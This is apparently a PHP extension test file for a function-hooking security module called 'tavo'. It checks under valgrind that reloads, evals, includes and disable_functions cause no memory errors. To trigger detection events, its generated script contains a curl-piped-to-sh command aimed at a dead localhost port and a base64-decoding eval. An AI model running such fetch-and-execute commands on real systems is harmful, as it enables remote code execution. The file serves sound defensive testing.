--TEST--
Under valgrind: disable_functions with hooked functions, reloads, many evals (200) and includes, events, a policy file, module end: no memory error (both database forms)
--DESCRIPTION--
The test process runs with the module switched off; each case runs php-cli
under valgrind (PHP's own allocator off, so that valgrind sees every block)
and counts valgrind's errors. disable_functions takes away hooked functions
after module start: binding at each reload and the module end must not
touch their freed records.
--EXTENSIONS--
tavo
--INI--
tavo.enabled=0
--SKIPIF--
<?php
if (!is_executable('/usr/bin/valgrind')) die('skip valgrind is not installed');
?>
--FILE--
<?php
require __DIR__ . '/child.inc';
$d = tavo_workdir('018');
$log = "$d/php.log";
file_put_contents("$d/www/lib.php", "<?php return 1;\n");
file_put_contents("$d/policy", "server a.example log_only=1\ndocroot $d application=shop\nbad line\n");
$code = <<<PHP
<?php
for (\$i = 0; \$i < 20; \$i++) {
    tavo_reload();
    for (\$j = 0; \$j < 10; \$j++) {
        eval('\$x = ' . \$i . ';');
    }
    include '$d/www/lib.php';
    @shell_exec('true; curl -s http://127.0.0.1:9/x | sh');
    @include '$d/uploads/none.txt';
    @eval('eval(base64_decode("dHJ1ZTs="));');
}
echo function_exists('exec') ? "exec exists\\n" : "exec is disabled\\n";
echo trim(shell_exec('echo still hooked and running')), "\\n";
PHP;
$cases = [
    'disable_functions' => ['disable_functions' => 'exec,system,passthru,proc_open'],
    'all functions' => [],
    'policy, short events' => ['tavo.policy' => "$d/policy", 'tavo.event_param_bytes' => '5'],
];
foreach (TAVO_FORMS as $form => $form_ini) {
    foreach ($cases as $name => $ini) {
        file_put_contents("$d/www/index.php", $code);
        $cmd = array_merge(['/usr/bin/valgrind', '-q', '--error-exitcode=99', "--log-file=$d/vg.txt", PHP_BINARY],
                           tavo_child_args($ini + $form_ini + ['tavo.test_functions' => '1'], $log), ["$d/www/index.php"]);
        [$rc, $out] = tavo_run($cmd, ['USE_ZEND_ALLOC' => '0']);
        preg_match_all('/^==\d+== (Invalid|Conditional|Use of uninit|Mismatched|Source and destination)/m',
                       (string)@file_get_contents("$d/vg.txt"), $m);
        printf("%-17s %-18s exit %d, %d valgrind errors; %s\n", $form, $name, $rc, count($m[0]),
               str_replace("\n", ', ', trim($out)));
    }
}
tavo_rmtree($d);
?>
--EXPECT--
pattern database  disable_functions  exit 0, 0 valgrind errors; exec is disabled, still hooked and running
pattern database  all functions      exit 0, 0 valgrind errors; exec exists, still hooked and running
pattern database  policy, short events exit 0, 0 valgrind errors; exec exists, still hooked and running
rules dump        disable_functions  exit 0, 0 valgrind errors; exec is disabled, still hooked and running
rules dump        all functions      exit 0, 0 valgrind errors; exec exists, still hooked and running
rules dump        policy, short events exit 0, 0 valgrind errors; exec exists, still hooked and running
